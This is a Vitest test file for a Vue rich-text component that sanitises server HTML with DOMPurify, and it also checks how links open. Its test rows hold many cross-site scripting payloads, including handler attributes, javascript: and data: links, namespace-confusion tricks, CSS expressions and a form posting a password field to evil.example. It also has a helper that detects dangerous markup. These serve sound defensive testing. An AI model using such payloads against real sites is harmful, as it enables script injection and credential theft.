// @vitest-environment jsdom
// DOMPurify needs a faithful DOM: happy-dom reports an empty nodeName through Node.prototype,
// which makes DOMPurify drop every element and stop walking the tree.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { nextTick } from 'vue'
import { mount, type VueWrapper } from '@vue/test-utils'
import { setPlatform } from '../../platform'
import { createFakePlatform, type FakePlatform } from '../../platform/fake'
import RichText, { sanitizeHtml } from './RichText.vue'

/**
 * The platform of the running case; its `location.external` records the addresses handed out to
 * the phone.
 */
let fake: FakePlatform
let wrapper: VueWrapper | undefined

// A new platform for each case keeps the list of opened addresses from carrying over. It is set
// before the component is mounted.
beforeEach(() => {
  fake = createFakePlatform()
  setPlatform(fake.platform)
})
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
  document.body.innerHTML = ''
})

/**
 * Waits for the component's asynchronous work: pending dynamic imports, then a timer turn for
 * promise chains, then Vue's render. One step can start another, hence several rounds. The number
 * is fixed and does not itself prove that the work is done; `show` checks that.
 */
async function settle(): Promise<void> {
  for (let i = 0; i < 4; i++) {
    await vi.dynamicImportSettled()
    await new Promise((r) => setTimeout(r, 0))
    await nextTick()
  }
}

/**
 * Mounts the component with the given HTML and returns its block once the work has settled. It
 * also sets the shared wrapper, which a later `setProps` needs.
 */
async function show(html: string | null | undefined): Promise<HTMLElement> {
  wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  await settle()
  const el = wrapper.find('.rich-text').element as HTMLElement
  // Without this check a block that is still empty would pass every test for missing active parts.
  expect(el.hasAttribute('data-ready')).toBe(true)
  return el
}

/** Everything in the shown tree that could run, submit, frame or restyle. */
function activeParts(root: Element): string[] {
  // Collects descriptions rather than a yes or no, so a failed comparison with [] names the
  // offending tag or attribute.
  const found: string[] = []
  // Looks at descendants only; the component's own block is not judged.
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'style', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'math', 'base', 'meta', 'link'].includes(tag)) {
      found.push(`<${tag}>`)
    }
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      // Browsers ignore tabs and line breaks inside an address, so blanks and control characters
      // are removed before matching: " java\tscript:alert(1)" is tested as "javascript:alert(1)".
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (name === 'srcdoc' || name === 'action' || name === 'formaction') found.push(`${tag}[${name}]`)
      // Matches parts of words on purpose, so a harmless `background-position` would be reported
      // as well. Rather too strict than too lax for a test helper.
      if (name === 'style' && /url\(|expression|position|behavior|binding|@import|javascript|z-index|display|inset/.test(value)) found.push(`${tag}[style=${attr.value}]`)
      // The comma alternative is for srcset, where a second address follows the first:
      // "…a2.png2x,data:image/png…" is found although the value starts with https.
      if (/(^|,)(javascript|vbscript|data):/.test(value)) found.push(`${tag}[${name}=${attr.value}]`)
    }
  }
  return found
}

describe('rich text: nothing in server HTML stays active', () => {
  // Each row names a text that has to survive, so a cleaner that simply dropped everything would
  // fail too. Several rows write the same payload in another form, such as upper case, entities or
  // blanks, because the HTML parser undoes these before the address is used.
  it.each([
    { name: 'a script element', html: '<p>好沙发</p><script>window.__xss = 1</script>', kept: '好沙发' },
    { name: 'a script split over a comment', html: '<p>好沙发</p><scr<!-- -->ipt>window.__xss=1</script>', kept: '好沙发' },
    { name: 'a picture with onerror', html: '<img src=x onerror="window.__xss = 1"><p>好沙发</p>', kept: '好沙发' },
    { name: 'an upper-case handler', html: '<IMG SRC=x ONERROR=alert(1)><p>好沙发</p>', kept: '好沙发' },
    { name: 'a javascript: link', html: '<a href="javascript:window.__xss=1">点我</a>', kept: '点我' },
    { name: 'an entity-encoded javascript: link', html: '<a href="&#106;ava&#x73;cript:alert(1)">点我</a>', kept: '点我' },
    { name: 'a javascript: link with blanks', html: '<a href=" java\tscript:alert(1)">点我</a>', kept: '点我' },
    { name: 'a vbscript: link', html: '<a href="vbscript:msgbox(1)">点我</a>', kept: '点我' },
    { name: 'an svg with onload', html: '<svg onload="window.__xss = 1"><circle r="4"/></svg><p>好沙发</p>', kept: '好沙发' },
    { name: 'an svg script', html: '<svg><script>window.__xss=1</script></svg><p>好沙发</p>', kept: '好沙发' },
    { name: 'a form with a field and a button', html: '<form action="https://evil.example/steal"><input name="pwd"><button formaction="https://evil.example">提交</button></form><p>好沙发</p>', kept: '好沙发' },
    { name: 'an iframe', html: '<iframe src="https://evil.example"></iframe><p>好沙发</p>', kept: '好沙发' },
    { name: 'an srcdoc iframe', html: '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe><p>好沙发</p>', kept: '好沙发' },
    { name: 'an object and an embed', html: '<object data="x.swf"></object><embed src="x.swf"><p>好沙发</p>', kept: '好沙发' },
    { name: 'inline styles', html: '<p style="position:fixed;inset:0;background:red">好沙发</p><style>body{display:none}</style>', kept: '好沙发' },
    { name: 'a data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>', kept: '点我' },
    { name: 'a data: picture', html: '<img src="data:image/svg+xml,<svg onload=alert(1)>"><p>好沙发</p>', kept: '好沙发' },
    { name: 'a data: address in a srcset', html: '<img src="https://img.example.com/a.png" srcset="https://img.example.com/a2.png 2x, data:image/png;base64,AAAA 3x"><p>好沙发</p>', kept: '好沙发' },
    { name: 'a noscript title trick', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">好沙发</p></noscript><p>好沙发</p>', kept: '好沙发' },
    { name: 'a math/style namespace trick', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math><p>好沙发</p>', kept: '好沙发' },
    { name: 'a base element', html: '<base href="javascript:alert(1)//"><a href="/x">点我</a>', kept: '点我' },
    { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>好沙发</p>', kept: '好沙发' },
  ])('$name is removed, the text stays', async ({ html, kept }) => {
    const el = await show(html)
    expect(activeParts(el)).toEqual([])
    // `toContain` rather than equality: remains of a broken-up tag may stay behind as plain text,
    // as with the script split over a comment.
    expect(el.textContent).toContain(kept)
    // what is left of an attack is inert text at most, never an attribute value
    const values = [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.value))
    // Searches every attribute, including ones `activeParts` does not look at by name, such as the
    // `title` in the noscript row.
    expect(values.filter((v) => /__xss|alert\(|evil\.example|msgbox/.test(v))).toEqual([])
  })

  it.each([
    { name: 'url() in a background', html: '<p style="background:url(https://evil.example/x.png)">好沙发</p>' },
    { name: 'url() in a colour', html: '<p style="background-color:url(https://evil.example/x.png)">好沙发</p>' },
    { name: 'an IE expression', html: '<p style="width:expression(alert(1))">好沙发</p>' },
    { name: 'an escaped expression', html: '<p style="color:e\\78pression(alert(1))">好沙发</p>' },
    { name: 'a fixed overlay', html: '<p style="position:fixed;inset:0;z-index:9999;background:red">好沙发</p>' },
    { name: 'behavior', html: '<p style="behavior:url(x.htc)">好沙发</p>' },
    { name: '-moz-binding', html: '<p style="-moz-binding:url(https://evil.example/x.xml#xss)">好沙发</p>' },
    { name: '@import in a style', html: '<p style="@import \'https://evil.example/x.css\'; color: red">好沙发</p>' },
    { name: 'a quoted url', html: '<p style="color:red;background-image:url(\'javascript:alert(1)\')">好沙发</p>' },
    { name: 'a picture over http on another host', html: '<img src="http://evil.example/track.png"><p>好沙发</p>' },
  ])('style payload, $name: removed, the text stays', async ({ html }) => {
    const el = await show(html)
    expect(activeParts(el)).toEqual([])
    expect(el.textContent).toContain('好沙发')
    expect(el.innerHTML).not.toMatch(/evil\.example|alert/)
  })

  // values whose text is plain characters but that name a function other than a colour's:
  // the whole declaration goes, and with nothing left the attribute itself
  it.each([
    { name: 'var() in a colour', style: 'color:var(--x)' },
    { name: 'an expression in a colour', style: 'color:expression(alert(1))' },
    { name: 'attr() in a size', style: 'font-size:attr(data-x)' },
    { name: 'var() beside attr()', style: 'color:var(--x);font-size:attr(data-x)' },
  ])('a style value with $name keeps no style', async ({ style }) => {
    const el = await show(`<p style="${style}">好沙发</p>`)
    expect(el.querySelector('p')!.getAttribute('style')).toBeNull()
    expect(el.textContent).toBe('好沙发')
  })

  it('keeps the safe style subset: alignment, colours, type, spacing; sizes on pictures and tables only', async () => {
    // Mixes allowed and refused declarations in one piece of HTML, so the result shows that a
    // refused one is dropped alone and its neighbours stay.
    const el = await show(
      '<p style="text-align:center; color:#fa436a; font-size:16px; font-weight:bold; font-style:italic; text-decoration:underline; line-height:1.8; margin:0 0 8px; padding-left:4px; position:absolute">居中</p>' +
        '<p style="width:2000px; background-color:rgb(255, 0, 0)">宽段落</p>' +
        '<table style="width:100%"><tbody><tr><td style="width:50%; height:20px">格</td></tr></tbody></table>' +
        '<img src="https://img.example.com/a.png" style="width:300px; height:200px">',
    )
    const [centred, wide] = el.querySelectorAll('p')
    // The comparison is exact, so it also fixes the form: declarations keep their order, with one
    // blank after each colon and "; " between them. Only `position:absolute` is gone from the end.
    expect(centred.getAttribute('style')).toBe('text-align: center; color: #fa436a; font-size: 16px; font-weight: bold; font-style: italic; text-decoration: underline; line-height: 1.8; margin: 0 0 8px; padding-left: 4px')
    // a paragraph takes no width of its own; its colour function stays
    expect(wide.getAttribute('style')).toBe('background-color: rgb(255, 0, 0)')
    // Width and height stay on tables, cells and pictures, while the paragraph above lost its
    // 2000px, which could have pushed the text beyond a phone's screen.
    expect(el.querySelector('table')!.getAttribute('style')).toBe('width: 100%')
    expect(el.querySelector('td')!.getAttribute('style')).toBe('width: 50%; height: 20px')
    expect(el.querySelector('img')!.getAttribute('style')).toBe('width: 300px; height: 200px')
  })

  // The last two rows name another host without https. "//evil.example/p.png" starts with a slash
  // just like the local path in the second row, so a check for a leading slash alone would let it
  // through.
  it.each([
    { src: 'https://img.example.com/p.png', kept: true },
    { src: '/mall-manage/files/p.png', kept: true },
    { src: 'http://evil.example/p.png', kept: false },
    { src: '//evil.example/p.png', kept: false },
  ])('a picture from $src is kept: $kept', async ({ src, kept }) => {
    const el = await show(`<img src="${src}" alt="图">`)
    // If the whole picture were removed this would be undefined, which is neither true nor false.
    // So the element has to stay even when its address is dropped.
    expect(el.querySelector('img')?.hasAttribute('src')).toBe(kept)
  })

  it('keeps ordinary markup: headings, paragraphs, lists, pictures and web links', async () => {
    // The counterpart to the removal cases: markup that a shop's product text normally uses has to
    // come through with its structure, addresses and text intact.
    const el = await show(
      '<h3>北欧沙发</h3><p>实木<b>框架</b></p><ul><li>质保：三年</li></ul>' +
        '<p><img src="https://img.example.com/p.png" alt="沙发" width="800" height="600"></p><a href="https://www.example.com/guide">保养指南</a>',
    )
    expect(el.querySelector('h3')?.textContent).toBe('北欧沙发')
    expect(el.querySelector('b')?.textContent).toBe('框架')
    expect(el.querySelector('li')?.textContent).toBe('质保：三年')
    const img = el.querySelector('img')!
    expect(img.getAttribute('src')).toBe('https://img.example.com/p.png')
    // pictures load when they come near the screen
    expect(img.getAttribute('loading')).toBe('lazy')
    expect(el.querySelector('a')?.getAttribute('href')).toBe('https://www.example.com/guide')
  })

  it.each([
    { name: 'an empty text', html: '' },
    { name: 'null', html: null },
    { name: 'nothing', html: undefined },
  ])('$name shows an empty block', async ({ html }) => {
    // `show` also demands the ready mark here, so an empty text has to finish the same way as a
    // full one. The empty innerHTML rules out a literal "null" or "undefined" on the page.
    const el = await show(html)
    expect(el.innerHTML).toBe('')
  })

  it('a new description replaces the one shown', async () => {
    const el = await show('<p>第一版</p>')
    // The second text carries a handler of its own, so the case fails if only the first text were
    // cleaned.
    await wrapper!.setProps({ html: '<p>第二版</p><img src=x onerror=alert(1)>' })
    await settle()
    // Equality shows that the first text is gone and not merely followed by the second.
    expect(el.textContent).toBe('第二版')
    expect(activeParts(el)).toEqual([])
  })

  it('sanitizeHtml and the component agree', async () => {
    const html = '<p onclick="x()">文</p><a href="javascript:x()">链</a>'
    const el = await show(html)
    // Reading innerHTML back serialises the DOM again, so equality means that the component shows
    // the cleaned string without changing it further.
    expect(el.innerHTML).toBe(await sanitizeHtml(html))
    // Only the offending attributes go: the paragraph loses its handler and the link its address,
    // but both elements and their texts stay.
    expect(await sanitizeHtml(html)).toBe('<p>文</p><a>链</a>')
  })
})

describe('rich text: links open outside the app', () => {
  // `opened` lists the addresses expected to leave the app, empty where the tap has to be
  // swallowed. `&amp;` is the HTML spelling of "&", so the address opened has the plain sign.
  // `tap` names the element to hit when it is not the link itself.
  it.each([
    { name: 'a web link', html: '<a href="https://www.example.com/guide?a=1&amp;b=2">保养指南</a>', opened: ['https://www.example.com/guide?a=1&b=2'] },
    { name: 'a phone link', html: '<a href="tel:4008001234">客服电话</a>', opened: ['tel:4008001234'] },
    { name: 'a link around a picture', html: '<a href="https://www.example.com/p"><img src="https://img.example.com/p.png" alt="图"></a>', opened: ['https://www.example.com/p'], tap: 'img' },
    { name: 'a link within the page', html: '<a href="#/pages/set/set">内部</a>', opened: [] },
    { name: 'a link whose javascript: address was removed', html: '<a href="javascript:alert(1)">点我</a>', opened: [] },
  ])('$name: the tap is handled here, the phone opens $opened', async ({ html, opened, tap }) => {
    const el = await show(html)
    const target = el.querySelector(tap ?? 'a') as HTMLElement
    // The event has to bubble so that a tap on the picture reaches the link around it, and has to
    // be cancelable or `defaultPrevented` could never become true.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    target.dispatchEvent(event)
    // Holds for rows that open nothing as well: left to the browser, the "#/pages/set/set" link
    // would change the app's own address.
    expect(event.defaultPrevented).toBe(true)
    expect(fake.location.external).toEqual(opened)
  })

  it('a tap on plain text opens nothing and is left alone', async () => {
    const el = await show('<p>只是文字</p>')
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    el.querySelector('p')!.dispatchEvent(event)
    // With no link around the tapped text the handler must not cancel the event, so the browser's
    // normal handling of taps on text goes on.
    expect(event.defaultPrevented).toBe(false)
    expect(fake.location.external).toEqual([])
  })
})
